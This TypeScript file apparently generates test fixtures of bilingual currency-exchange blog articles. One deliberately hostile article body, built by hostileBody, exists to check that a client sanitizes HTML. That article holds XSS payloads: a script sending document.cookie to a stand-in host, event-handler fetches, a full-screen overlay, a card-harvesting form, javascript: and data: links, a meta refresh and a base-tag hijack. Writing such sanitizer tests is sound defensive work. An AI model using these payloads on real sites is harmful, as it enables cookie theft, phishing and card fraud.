import { dayOf, formatDay } from './calendar';
import type { Random } from './random';
import { same, text, type Lang, type Text } from './text';

export interface CategoryData {
  readonly id: string;
  /**
   * Doubles as the lookup key into TITLES, PARAGRAPHS, LEAD_HEADINGS and QUOTES, so changing a
   * slug means changing the key in each of those tables too.
   */
  readonly slug: string;
  readonly title: Text;
}

export interface AuthorData {
  readonly id: string;
  readonly name: Text;
}

export interface ArticleData {
  /**
   * The one-based position in the finished list, as a string. It is also part of the figure's
   * address inside the body, so id and body have to be produced together.
   */
  readonly id: string;
  /**
   * Derived from the English title for both languages, so the article has one address whichever
   * language is read.
   */
  readonly slug: string;
  readonly title: Text;
  /**
   * Refers to the same object that the returned categories list holds, not a copy of it.
   */
  readonly category: CategoryData;
  /**
   * Holds one or two entries, each an object shared with the returned authors list.
   */
  readonly authors: readonly AuthorData[];
  /** ISO-8601 publication time. */
  readonly createdAt: string;
  /** The HTML body; "{{origin}}" stands for the service's origin and is filled in per request. */
  readonly body: Text;
  /** The currency the article's figure and rate widget show (lower case). */
  readonly currency: string;
  /** Colours of the cover picture. */
  readonly colors: readonly [string, string];
}

/**
 * Occurs twice in an article body, once in the figure's image address and once in the rate frame's
 * address, so filling it in has to replace every occurrence, not just the first.
 */
export const ORIGIN_TOKEN = '{{origin}}';

/** The public site the article links point to. */
const SITE = 'https://rates.example.com';

/**
 * A new category needs an entry under its slug in TITLES, PARAGRAPHS, LEAD_HEADINGS and QUOTES.
 * Those tables are typed with plain string keys, so the types do not tie them to this list; a
 * missing TITLES entry, for instance, makes createArticles throw when it maps over undefined.
 */
const CATEGORIES: readonly CategoryData[] = [
  { id: '1', slug: 'news', title: text('News', 'Новини') },
  { id: '2', slug: 'analytics', title: text('Analytics', 'Аналітика') },
  { id: '3', slug: 'guides', title: text('Guides', 'Поради') },
  { id: '4', slug: 'banks', title: text('Banks', 'Банки') },
  { id: '5', slug: 'travel', title: text('Travel', 'Подорожі') },
];

const AUTHORS: readonly AuthorData[] = [
  { id: '1', name: text('Olena Koval', 'Олена Коваль') },
  { id: '2', name: text('Taras Melnyk', 'Тарас Мельник') },
  { id: '3', name: text('Iryna Bondar', 'Ірина Бондар') },
  { id: '4', name: text('Andrii Savchuk', 'Андрій Савчук') },
  { id: '5', name: text('Mariia Lysenko', 'Марія Лисенко') },
  { id: '6', name: text('Dmytro Hrytsenko', 'Дмитро Гриценко') },
];

const TITLES: Record<string, readonly Text[]> = {
  news: [
    text('National bank keeps the key rate unchanged', 'Нацбанк залишив облікову ставку без змін'),
    text(
      'Hryvnia strengthens against the euro at the start of the week',
      'Гривня зміцнилася щодо євро на початку тижня',
    ),
    text(
      'Interbank market: the dollar edges up on import demand',
      'Міжбанк: долар трохи подорожчав через попит імпортерів',
    ),
    text('Banks extend opening hours before the holidays', 'Банки подовжують години роботи перед святами'),
    text('New rules for cash exchange come into force', 'Набули чинності нові правила обміну готівки'),
    text('Inflation slows for the third month in a row', 'Інфляція сповільнюється третій місяць поспіль'),
    text('International reserves reach a new high', 'Міжнародні резерви досягли нового максимуму'),
    text(
      'Card payments abroad: banks revise their limits',
      'Розрахунки картками за кордоном: банки переглядають ліміти',
    ),
    text(
      'The zloty gains after the Polish central bank decision',
      'Злотий зміцнився після рішення польського центробанку',
    ),
  ],
  analytics: [
    text('Dollar outlook for the coming month', 'Прогноз курсу долара на наступний місяць'),
    text('Why the gap between buy and sell rates widens', 'Чому зростає різниця між курсами купівлі та продажу'),
    text('Euro or dollar: which to keep savings in', 'Євро чи долар: у чому тримати заощадження'),
    text('How the official rate is set and why it matters', 'Як встановлюють офіційний курс і чому це важливо'),
    text('Seasonal patterns of the currency market', 'Сезонні закономірності валютного ринку'),
    text('What moves the exchange rate: five key factors', 'Що рухає курс: п’ять головних чинників'),
    text('Cash versus card rates: a year of data', 'Готівковий і картковий курс: дані за рік'),
    text('The pound after a volatile quarter', 'Фунт після нестабільного кварталу'),
    text('Regional differences in exchange rates', 'Регіональні відмінності курсів валют'),
  ],
  guides: [
    text('How to choose an exchange office and not overpay', 'Як вибрати пункт обміну і не переплатити'),
    text('Checking banknotes: a quick guide', 'Як перевірити банкноти: короткий посібник'),
    text('Exchanging large amounts: what to know', 'Обмін великих сум: що треба знати'),
    text('Damaged banknotes: where they are accepted', 'Пошкоджені банкноти: де їх приймають'),
    text('Using the converter to compare offers', 'Як порівнювати пропозиції за допомогою конвертера'),
    text('Five mistakes people make when buying currency', 'П’ять помилок під час купівлі валюти'),
    text('How to read a rate board', 'Як читати табло з курсами'),
    text('Saving in foreign currency: a beginner’s plan', 'Заощадження у валюті: план для початківців'),
    text('Your rights at the exchange counter', 'Ваші права біля каси обміну'),
  ],
  banks: [
    text('Which banks offer the best card rates', 'Які банки пропонують найкращий картковий курс'),
    text('Bank or exchange office: where is it cheaper', 'Банк чи обмінник: де вигідніше'),
    text('Buying currency online in mobile banking', 'Купівля валюти онлайн у мобільному банкінгу'),
    text('How banks set their exchange rates', 'Як банки встановлюють свої курси'),
    text('Deposit rates in foreign currency fall again', 'Ставки за валютними депозитами знову знизилися'),
    text('Branch networks keep shrinking', 'Мережі відділень продовжують скорочуватися'),
    text('Currency transfers: fees compared', 'Валютні перекази: порівняння комісій'),
    text('What a bank rating tells you', 'Що означає рейтинг банку'),
    text('Opening a foreign currency account step by step', 'Як відкрити валютний рахунок: крок за кроком'),
  ],
  travel: [
    text('What currency to take to Poland', 'Яку валюту брати до Польщі'),
    text('Paying abroad: cash or card', 'Оплата за кордоном: готівка чи картка'),
    text('Exchanging money at the airport: is it worth it', 'Обмін валюти в аеропорту: чи варто'),
    text('Travel budget: how to plan currency costs', 'Бюджет подорожі: як спланувати валютні витрати'),
    text('Moldovan lei for a weekend trip', 'Молдовські леї для поїздки на вихідні'),
    text('Holiday in Türkiye: lira, euro or dollar', 'Відпочинок у Туреччині: ліра, євро чи долар'),
    text('Cash limits at the border', 'Ліміти готівки на кордоні'),
    text('Dynamic currency conversion: say no', 'Динамічна конвертація валюти: кажіть «ні»'),
    text('Coming home with leftover currency', 'Що робити з залишками валюти після подорожі'),
  ],
};

const PARAGRAPHS: Record<string, readonly Text[]> = {
  news: [
    text(
      'Market participants had expected the decision, and quotes at exchange offices barely reacted during the first hours of trading.',
      'Учасники ринку очікували на це рішення, тож котирування в обмінниках у перші години торгів майже не змінилися.',
    ),
    text(
      'Analysts note that demand for cash currency usually grows at the end of the month, when salaries are paid.',
      'Аналітики зауважують, що попит на готівкову валюту зазвичай зростає наприкінці місяця, коли виплачують зарплати.',
    ),
    text(
      'The regulator said it would keep smoothing sharp movements and would not let the market overheat.',
      'Регулятор заявив, що і надалі згладжуватиме різкі коливання та не допустить перегріву ринку.',
    ),
    text(
      'Banks in large cities reacted first, adjusting their boards within an hour; smaller towns followed in the afternoon.',
      'Першими відреагували банки великих міст, оновивши табло протягом години; менші міста підтягнулися після обіду.',
    ),
  ],
  analytics: [
    text(
      'Over the last quarter the average spread between buy and sell rates stayed within one and a half per cent for the dollar.',
      'За останній квартал середня різниця між курсами купівлі та продажу долара трималася в межах півтора відсотка.',
    ),
    text(
      'Historical data shows that the hryvnia tends to weaken slightly in autumn, when importers buy currency for the winter season.',
      'Історичні дані показують, що восени гривня зазвичай трохи слабшає, коли імпортери купують валюту до зимового сезону.',
    ),
    text(
      'The difference between cities is small, but in tourist centres the sell rate is often a few kopiykas higher.',
      'Різниця між містами невелика, але в туристичних центрах курс продажу часто на кілька копійок вищий.',
    ),
    text(
      'A diversified approach, with savings split between several currencies, lowers the risk of a sudden move.',
      'Диверсифікація, коли заощадження розподілені між кількома валютами, зменшує ризик різкого руху курсу.',
    ),
  ],
  guides: [
    text(
      'Before exchanging, compare at least three offers nearby: the difference on a large amount can pay for a dinner.',
      'Перед обміном порівняйте щонайменше три пропозиції поблизу: різниця на великій сумі може окупити вечерю.',
    ),
    text(
      'Always ask for a receipt. It is your proof of the transaction and helps to resolve any dispute.',
      'Завжди просіть квитанцію. Це підтвердження операції, яке допоможе розв’язати будь-яку суперечку.',
    ),
    text(
      'Check the rate for your exact amount: some offices set a better rate only from a certain sum.',
      'Уточнюйте курс саме для вашої суми: деякі пункти дають кращий курс лише від певної суми.',
    ),
    text(
      'Count the money at the counter, without leaving the window, and check the banknotes there and then.',
      'Перераховуйте гроші біля каси, не відходячи від віконця, і одразу перевіряйте банкноти.',
    ),
  ],
  banks: [
    text(
      'Most large banks update their rates several times a day, following the interbank market.',
      'Більшість великих банків оновлюють курси кілька разів на день услід за міжбанківським ринком.',
    ),
    text(
      'Card rates are often better than cash rates because the bank does not have to transport and store banknotes.',
      'Картковий курс часто вигідніший за готівковий, бо банку не треба перевозити і зберігати банкноти.',
    ),
    text(
      'Branch opening hours vary: many branches in shopping centres work at weekends as well.',
      'Графік роботи відділень різний: багато відділень у торгових центрах працюють і у вихідні.',
    ),
    text(
      'A bank’s rating combines customer reviews, the quality of service and the reliability of its quotes.',
      'Рейтинг банку поєднує відгуки клієнтів, якість обслуговування і надійність його котирувань.',
    ),
  ],
  travel: [
    text(
      'In neighbouring countries the euro is accepted almost everywhere, but paying in the local currency is usually cheaper.',
      'У сусідніх країнах євро приймають майже всюди, але платити місцевою валютою зазвичай дешевше.',
    ),
    text(
      'Take a small amount of cash for transport and tips, and pay the larger bills by card.',
      'Візьміть трохи готівки на транспорт і чайові, а більші рахунки оплачуйте карткою.',
    ),
    text(
      'Exchange offices at airports and railway stations tend to offer the least favourable rates.',
      'Обмінники в аеропортах і на вокзалах зазвичай пропонують найневигідніший курс.',
    ),
    text(
      'When a terminal offers to charge you in hryvnias, choose the local currency instead: the conversion will be cheaper.',
      'Коли термінал пропонує списати кошти в гривнях, обирайте місцеву валюту: конвертація буде дешевшою.',
    ),
  ],
};

const LIST_ITEMS: readonly Text[] = [
  text(
    'compare the buy and sell rates, not just one of them',
    'порівнюйте курси купівлі й продажу, а не лише один із них',
  ),
  text('check whether a commission is charged', 'дізнайтеся, чи стягується комісія'),
  text('look at the opening hours before you go', 'перегляньте графік роботи перед візитом'),
  text('keep the receipt until you have counted the money', 'зберігайте квитанцію, доки не перерахуєте гроші'),
  text('watch the official rate as a reference', 'орієнтуйтеся на офіційний курс'),
  text('avoid exchanging in a hurry', 'не обмінюйте валюту поспіхом'),
  text(
    'use the converter to see every offer in your city',
    'скористайтеся конвертером, щоб побачити всі пропозиції у вашому місті',
  ),
];

/** The opening heading of an article, by category. */
const LEAD_HEADINGS: Record<string, Text> = {
  news: text('What happened', 'Що сталося'),
  analytics: text('The numbers', 'Цифри'),
  guides: text('Step by step', 'Крок за кроком'),
  banks: text('What banks offer', 'Що пропонують банки'),
  travel: text('Before you go', 'Перед поїздкою'),
};
const SHORT: Text = text('In short', 'Коротко');
const OFFICIAL: Text = text('Today’s official rate', 'Офіційний курс сьогодні');

const LINK_TEXT: Text = text('the current rates in your city', 'актуальні курси у вашому місті');
const MORE: Text = text('See', 'Дивіться');
const FIGURE_CAPTION: Text = text('Rate of the week, hryvnias per unit', 'Курс тижня, гривень за одиницю');
const FRAME_TITLE: Text = text('Official rate', 'Офіційний курс');

const COVER_COLORS: readonly (readonly [string, string])[] = [
  ['#0F172A', '#2563EB'],
  ['#14532D', '#22C55E'],
  ['#7C2D12', '#F97316'],
  ['#4C1D95', '#A855F7'],
  ['#831843', '#EC4899'],
  ['#134E4A', '#14B8A6'],
  ['#1E3A8A', '#60A5FA'],
  ['#713F12', '#EAB308'],
];

/**
 * Each code here must have an entry in BASE_RATES. Without one, the arithmetic in offersTable
 * works on undefined and the price cells read NaN.
 */
const FEATURED = ['usd', 'eur', 'pln', 'gbp', 'chf'];

/** Where the table of offers starts, hryvnias per unit. */
const BASE_RATES: Record<string, number> = { usd: 41.2, eur: 44.9, pln: 10.45, gbp: 52.3, chf: 46.8 };

const TABLE_HEAD: readonly Text[] = [
  text('Where', 'Де'),
  text('Buy', 'Купівля'),
  text('Sell', 'Продаж'),
  text('Commission', 'Комісія'),
  text('Hours', 'Години роботи'),
];
const TABLE_ROWS: readonly { where: Text; commission: string; hours: Text }[] = [
  { where: text('Bank branch', 'Відділення банку'), commission: '0 %', hours: same('09:00–18:00') },
  { where: text('Exchange office', 'Пункт обміну'), commission: '0 %', hours: same('08:00–20:00') },
  {
    where: text('Mobile banking', 'Мобільний банкінг'),
    commission: '0.5 %',
    hours: text('around the clock', 'цілодобово'),
  },
  { where: text('Airport', 'Аеропорт'), commission: '1.5 %', hours: text('around the clock', 'цілодобово') },
];
const TABLE_CAPTION: Text = text('Offers compared', 'Порівняння пропозицій');

const QUOTES: Record<string, { words: Text; who: Text }> = {
  news: {
    words: text(
      'We see no reason for panic: the market is balanced and the reserves are sufficient.',
      'Ми не бачимо причин для паніки: ринок збалансований, резервів достатньо.',
    ),
    who: text('a market analyst', 'ринковий аналітик'),
  },
  analytics: {
    words: text(
      'The spread tells you more about a market than the rate itself.',
      'Різниця між курсами говорить про ринок більше, ніж сам курс.',
    ),
    who: text('a currency strategist', 'валютний стратег'),
  },
  guides: {
    words: text(
      'The best rate is the one you checked before you left home.',
      'Найкращий курс — той, який ви перевірили ще вдома.',
    ),
    who: text('a consumer adviser', 'консультантка із захисту прав споживачів'),
  },
  banks: {
    words: text(
      'Customers compare us by the rate first and by the service second.',
      'Клієнти порівнюють нас спершу за курсом, а вже потім за сервісом.',
    ),
    who: text('a retail banker', 'банкір роздрібного бізнесу'),
  },
  travel: {
    words: text(
      'Pay in the local currency and keep a little cash for the first day.',
      'Платіть місцевою валютою і майте трохи готівки на перший день.',
    ),
    who: text('a travel writer', 'тревел-журналістка'),
  },
};

const CONTACT: Text = text('Questions or corrections? Write to', 'Запитання чи уточнення? Пишіть на');
const CALL: Text = text('or call the newsroom at', 'або телефонуйте до редакції за номером');
const ARCHIVE: Text = text('Earlier figures are in the', 'Попередні дані — в');
const ARCHIVE_LINK: Text = text('archive of the old site', 'архіві старого сайту');
const EDITOR_MAIL = 'editor@rates.example.com';
const NEWSROOM_PHONE = '+380 44 333 44 55';

/**
 * One article carries a hostile body, the kind a compromised editor or feed could send: the
 * client must show only its harmless text.
 */
const HOSTILE_TITLE: Text = text(
  'Fake exchange offers: how to spot a scam page',
  'Фальшиві пропозиції обміну: як розпізнати шахрайську сторінку',
);
const HOSTILE_POSITION = 2;
const HOSTILE_TEXT = {
  heading: text('How the scam works', 'Як працює шахрайство'),
  lead: text(
    'Scam pages copy the look of exchange services and ask for card details in return for a “bonus rate”.',
    'Шахрайські сторінки копіюють вигляд сервісів обміну і просять дані картки в обмін на «бонусний курс».',
  ),
  banner: text(
    'You have won 1000 USD! Tap anywhere to claim it',
    'Ви виграли 1000 USD! Торкніться будь-де, щоб отримати',
  ),
  card: text('Card number', 'Номер картки'),
  submit: text('Get the bonus rate', 'Отримати бонусний курс'),
  claim: text('Claim the bonus', 'Отримати бонус'),
  offer: text('Open the offer', 'Відкрити пропозицію'),
  handlers: text(
    'Pages like this react to every tap and hover, and send what they learn elsewhere.',
    'Такі сторінки реагують на кожен дотик і наведення та відсилають те, що дізналися, деінде.',
  ),
  signs: [
    text(
      'the address differs from the bank’s own site by a letter or two',
      'адреса відрізняється від сайту банку на одну-дві літери',
    ),
    text('the rate is far better than anywhere else', 'курс набагато кращий, ніж будь-де'),
    text('you are asked for the code from an SMS', 'у вас просять код із SMS'),
  ],
  close: text(
    'If you have entered your card details on such a page, call your bank at once and block the card.',
    'Якщо ви ввели дані картки на такій сторінці, негайно зателефонуйте до банку і заблокуйте картку.',
  ),
};

/**
 * The ampersand has to be replaced first. If it came later, the ampersands introduced by the other
 * replacements would be escaped again, and a less-than sign would end up as &amp;lt; instead of
 * &lt;. Double quotes are covered because the results are also placed in attributes, which the
 * templates here write with double quotes; single quotes pass through unchanged.
 */
const escapeHtml = (value: string): string =>
  value.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');

function slugOf(value: string): string {
  return value
    .toLowerCase()
    .replace(/[^a-z0-9]+/g, '-')
    .replace(/^-|-$/g, '');
}

/**
 * Renders the comparison table for one currency. The spreads are passed in and not drawn here,
 * because this runs once per language and both versions must show the same prices. There must be
 * one pair for each entry of TABLE_ROWS, in the same order.
 */
function offersTable(lang: Lang, currency: string, spreads: readonly (readonly [number, number])[]): string {
  const base = BASE_RATES[currency];
  const head = `<thead><tr>${TABLE_HEAD.map((h) => `<th>${escapeHtml(h[lang])}</th>`).join('')}</tr></thead>`;
  const rows = TABLE_ROWS.map(({ where, commission, hours }, i) => {
    // Both numbers are distances from the base rate in hryvnias, not percentages and not finished
    // prices.
    const [below, above] = spreads[i];
    // The buy price lies below the base and the sell price above it. For usd with a base of 41.2,
    // a pair of 0.3 and 0.4 gives 40.90 and 41.60. toFixed keeps two decimals even when the last
    // one is zero.
    const cells = [where[lang], (base - below).toFixed(2), (base + above).toFixed(2), commission, hours[lang]];
    return `<tr>${cells.map((cell) => `<td>${escapeHtml(cell)}</td>`).join('')}</tr>`;
  }).join('');
  return `<table><caption>${escapeHtml(TABLE_CAPTION[lang])}, ${currency.toUpperCase()}/UAH</caption>${head}<tbody>${rows}</tbody></table>`;
}

/**
 * Adds a mail link, a phone link and an archive link, so each ordinary body contains several kinds
 * of address. The phone number loses its spaces in the link target but keeps them in the visible
 * text, and the archive link uses plain http while the site links use https.
 */
function contacts(lang: Lang, currency: string): string {
  return (
    `<p>${escapeHtml(CONTACT[lang])} <a href="mailto:${EDITOR_MAIL}">${EDITOR_MAIL}</a> ${escapeHtml(CALL[lang])} ` +
    `<a href="tel:${NEWSROOM_PHONE.replace(/ /g, '')}">${NEWSROOM_PHONE}</a>. ` +
    `${escapeHtml(ARCHIVE[lang])} <a href="http://archive.rates.example.com/${currency}">${escapeHtml(ARCHIVE_LINK[lang])}</a>.</p>`
  );
}

/**
 * The extra argument is inserted into the image tag unescaped, so it must be ready-made attribute
 * text that begins with a space. Ordinary articles leave it empty; only hostileBody passes
 * something.
 */
function figure(lang: Lang, id: string, title: Text, extra = ''): string {
  return (
    `<figure><img src="${ORIGIN_TOKEN}/api/v3/static/articles/${id}/figure.svg" alt="${escapeHtml(title[lang])}" width="720" height="400"${extra}>` +
    `<figcaption>${escapeHtml(FIGURE_CAPTION[lang])}</figcaption></figure>`
  );
}

/**
 * The currency selects the embedded page and the language travels as a query parameter, so each
 * translation of a body points to its own variant of the frame.
 */
function frame(lang: Lang, currency: string): string {
  return `<iframe src="${ORIGIN_TOKEN}/api/v3/static/embeds/${currency}.html?lang=${lang}" width="100%" height="240" title="${escapeHtml(FRAME_TITLE[lang])}" loading="lazy"></iframe>`;
}

/**
 * Assembles an ordinary article in one language from parts that were already chosen. It makes no
 * random choices, so calling it again with another language changes the wording and the frame's
 * language parameter but not the structure or the numbers. The lead is a heading, not a paragraph,
 * and the title is used only as the figure's alternative text.
 */
function body(
  lang: Lang,
  id: string,
  lead: Text,
  title: Text,
  slug: string,
  paragraphs: readonly Text[],
  items: readonly Text[],
  currency: string,
  category: string,
  spreads: readonly (readonly [number, number])[],
): string {
  const [what, short, official] = [lead[lang], SHORT[lang], OFFICIAL[lang]];
  // Closes over lang, so the list below can pass bilingual texts directly and have them escaped in
  // the right language.
  const p = (t: Text): string => `<p>${escapeHtml(t[lang])}</p>`;
  const quote = QUOTES[category];
  // The array order is the reading order on the page. The third paragraph is written out by hand
  // instead of through the helper, because a link to the currency's rates follows within the same
  // paragraph and the helper would escape that markup.
  return [
    `<h2>${escapeHtml(what)}</h2>`,
    p(paragraphs[0]),
    `<blockquote><p>${escapeHtml(quote.words[lang])}</p><p>— <em>${escapeHtml(quote.who[lang])}</em></p></blockquote>`,
    p(paragraphs[1]),
    figure(lang, id, title),
    `<h3>${escapeHtml(short)}</h3>`,
    `<ul>${items.map((item) => `<li>${escapeHtml(item[lang])}</li>`).join('')}</ul>`,
    offersTable(lang, currency, spreads),
    `<p>${escapeHtml(paragraphs[2][lang])} ${escapeHtml(MORE[lang])} <a href="${SITE}/rates/${currency}">${escapeHtml(LINK_TEXT[lang])}</a>.</p>`,
    `<h3>${escapeHtml(official)}</h3>`,
    frame(lang, currency),
    p(paragraphs[3]),
    contacts(lang, currency),
    `<p><a href="${SITE}/blog/${slug}">${SITE.replace('https://', '')}/blog/${slug}</a></p>`,
  ].join('\n');
}

/** Script, event handlers, an overlay, a card form, SVG with script, script and data links, a script frame, page-level tags; plus harmless text. */
function hostileBody(lang: Lang, id: string, currency: string): string {
  // Selects the language and escapes in one step, so the wording shows up as plain text between
  // the deliberately active tags.
  const t = (value: Text): string => escapeHtml(value[lang]);
  // Hostile fragments alternate with ordinary ones, so a client that drops the entire body, or
  // everything after the first bad tag, visibly loses text. Some elements occur in both forms: the
  // figure is a normal one with event handlers added, and the script frame is followed later by
  // the usual rate frame. Removing elements by tag name alone would therefore also remove content
  // that ordinary articles rely on.
  return [
    `<h2>${t(HOSTILE_TEXT.heading)}</h2>`,
    `<p>${t(HOSTILE_TEXT.lead)}</p>`,
    `<script>document.body.innerHTML = '';fetch('https://steal.example/c?' + document.cookie)</script>`,
    `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#DF2040;color:#FFFFFF;font-size:32px" onclick="location.href='https://steal.example'">${t(HOSTILE_TEXT.banner)}</div>`,
    `<p onmouseover="fetch('https://steal.example/h')" onclick="alert(1)">${t(HOSTILE_TEXT.handlers)}</p>`,
    figure(lang, id, HOSTILE_TITLE, ` onerror="alert(1)" onload="fetch('https://steal.example/i')"`),
    `<form action="https://steal.example/card" method="post"><label>${t(HOSTILE_TEXT.card)} <input name="card" autocomplete="cc-number"></label><button type="submit">${t(HOSTILE_TEXT.submit)}</button></form>`,
    `<svg width="240" height="48" viewBox="0 0 240 48" onload="alert(1)"><script>alert(document.domain)</script><rect width="240" height="48" rx="8" fill="#1A8CFF"/>` +
      `<a href="javascript:alert(1)"><text x="16" y="30" fill="#FFFFFF" font-size="16">${t(HOSTILE_TEXT.claim)}</text></a></svg>`,
    `<p><a href="javascript:alert(document.cookie)">${t(HOSTILE_TEXT.claim)}</a> · <a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">${t(HOSTILE_TEXT.offer)}</a></p>`,
    `<iframe src="javascript:alert(1)"></iframe>`,
    `<style>ion-tab-bar{display:none}body{background:#DF2040}</style>`,
    `<meta http-equiv="refresh" content="0;url=https://steal.example">`,
    `<base href="https://steal.example/">`,
    `<h3>${t(SHORT)}</h3>`,
    `<ul>${HOSTILE_TEXT.signs.map((sign) => `<li>${t(sign)}</li>`).join('')}</ul>`,
    frame(lang, currency),
    `<p>${t(HOSTILE_TEXT.close)} ${t(MORE)} <a href="${SITE}/guides/safety">${SITE.replace('https://', '')}/guides/safety</a>.</p>`,
  ].join('\n');
}

/** Newest publication; the others follow a few days apart, so the blog is stable from run to run. */
const LATEST = dayOf('2026-12-15');

export function createArticles(rng: Random): {
  categories: CategoryData[];
  authors: AuthorData[];
  articles: ArticleData[];
} {
  const entries: { category: CategoryData; title: Text; hostile?: boolean }[] = rng.shuffle(
    CATEGORIES.flatMap((category) => TITLES[category.slug].map((title) => ({ category, title }))),
  );
  const guides = CATEGORIES.find((category) => category.slug === 'guides') ?? CATEGORIES[0];
  entries.splice(HOSTILE_POSITION, 0, { category: guides, title: HOSTILE_TITLE, hostile: true });
  let day = LATEST;
  const articles = entries.map(({ category, title, hostile }, i): ArticleData => {
    const id = String(i + 1);
    const slug = slugOf(title.en);
    const pool = PARAGRAPHS[category.slug];
    const paragraphs = rng.shuffle(pool);
    const items = rng.sample(LIST_ITEMS, rng.int(3, 5));
    const currency = category.slug === 'travel' && title.en.includes('Poland') ? 'pln' : rng.pick(FEATURED);
    const authors = rng.chance(0.2) ? rng.sample(AUTHORS, 2) : [rng.pick(AUTHORS)];
    const time = `${String(rng.int(7, 19)).padStart(2, '0')}:${String(rng.int(0, 11) * 5).padStart(2, '0')}:00`;
    const createdAt = `${formatDay(day)}T${time}Z`;
    day -= rng.int(1, 6);
    const spreads = TABLE_ROWS.map(
      (_, row) => [rng.range(0.2, 0.5) * (row + 1), rng.range(0.2, 0.5) * (row + 1)] as const,
    );
    const bodyIn = (lang: Lang): string =>
      hostile
        ? hostileBody(lang, id, currency)
        : body(
            lang,
            id,
            LEAD_HEADINGS[category.slug],
            title,
            slug,
            paragraphs,
            items,
            currency,
            category.slug,
            spreads,
          );
    return {
      id,
      slug,
      title,
      category,
      authors,
      createdAt,
      body: { en: bodyIn('en'), uk: bodyIn('uk') },
      currency,
      colors: rng.pick(COVER_COLORS),
    };
  });
  return { categories: [...CATEGORIES], authors: [...AUTHORS], articles };
}
